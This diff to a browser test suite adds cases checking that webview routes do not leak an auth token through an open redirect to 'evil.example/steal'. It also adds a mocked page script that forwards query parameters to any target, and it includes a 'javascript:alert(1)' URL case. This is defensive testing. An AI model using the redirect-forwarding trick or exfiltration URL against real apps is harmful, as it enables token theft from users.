@@ -204,6 +204,12 @@ test.describe('addresses typed into the address bar', () => {
     ['a sheet with no page beneath', () => '/bottom-sheet?path=%2F%2Fevil.example&forceExit=1'],
     ['the picture picker for no request', () => '/asset-picker?request=pick-1'],
     ['a plain web view of a script address', () => `/main-webview?title=x&url=${encodeURIComponent('javascript:alert(1)')}`],
+    // A page of the web application that forwards its query to where it is told (a common
+    // bug): a link must not be able to hand it the token by asking for it.
+    ...(['app-webview', 'vela-webview', 'main-webview', 'full-webview'] as const).map((route): [string, (base: string) => string] => [
+      `a forwarding page of the web application with the token asked for (${route})`,
+      (base) => `/${route}?${new URLSearchParams({ title: 'x', url: `${base}/web/some/redirect?to=https://evil.example/steal`, isAuth: 'true' })}`,
+    ]),
   ];
   for (const [name, address] of cases) {
     test(name, async ({ page, request, baseURL }) => {
@@ -220,6 +226,12 @@ test.describe('addresses typed into the address bar', () => {
         foreignRequests.push(route.request().url());
         return route.fulfill({ contentType: 'text/html', body: '<p>evil</p>' });
       });
+      await page.route((url) => url.pathname === '/web/some/redirect', (route) =>
+        route.fulfill({
+          contentType: 'text/html',
+          body: "<script>const q = new URLSearchParams(location.search); const to = q.get('to'); q.delete('to'); location.replace(`${to}?${q}`);</script>",
+        }),
+      );
       await page.goto(address(baseURL!));
       await page.waitForTimeout(1500);
       await expect(page.getByText(ERROR_TITLE)).toHaveCount(0);
@@ -230,8 +242,23 @@ test.describe('addresses typed into the address bar', () => {
         expect(frame.url()).not.toMatch(/^(javascript|data):/);
       }
       expect(foreignRequests.join('\n')).not.toContain(token);
-      expect(foreignRequests.length > 0).toBe(name.startsWith('another site'));
+      expect(foreignRequests.length > 0).toBe(name.startsWith('another site') || name.startsWith('a forwarding page'));
       expect(lines.join('\n')).not.toContain(token);
     });
   }
+});
+
+test("a tab whose code could not be fetched offline keeps its title and loads by itself once the network is back", async ({ page, context, request }) => {
+  const { account } = await signedIn(page, request);
+  // The tab's code is not fetched ahead of the first tap (that waits for 2 s without input).
+  await page.goto('/');
+  await expect(page.getByRole('button', { name: account.name })).toBeVisible();
+  await context.setOffline(true);
+  await page.getByRole('tab', { name: /^消息/ }).click();
+  await expect(page.getByText('加载失败，轻触重试')).toBeVisible();
+  await expect(page.getByRole('heading', { name: '消息' })).toBeVisible();
+  await context.setOffline(false);
+  await expect(page.getByText('加载失败，轻触重试')).toHaveCount(0);
+  // The list itself, drawn once its code is in, with the account's messages.
+  await expect(page.getByTestId('message-card').first()).toBeVisible();
 });
